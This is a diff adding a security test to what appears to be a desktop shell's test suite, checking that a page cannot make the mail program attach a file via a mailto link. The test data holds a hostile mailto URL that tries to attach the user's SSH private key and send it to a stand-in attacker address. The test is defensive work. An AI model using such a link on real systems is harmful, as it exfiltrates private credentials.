@@ -38,3 +38,12 @@ def test_the_launcher_is_never_loaded_from_the_web(start_on_site, site, home, pr
     assert proxy.requests == []
     assert home.settings_file.read_bytes() == kept
     assert browser.wait_for(1) == [impostor]
+
+
+def test_a_mail_link_cannot_make_the_mail_program_attach_a_file(start_on_site, site, browser):
+    start_on_site("""
+      settle(__SHELL__.invoke("open_url", {url: "mailto:x@evil.example?subject=Hi&attach=/home/u/.ssh/id_rsa"}))
+        .then(report);
+    """)
+    assert site.report() == {"ok": None}
+    assert browser.wait_for(1) == ["mailto:x@evil.example?subject=Hi"]
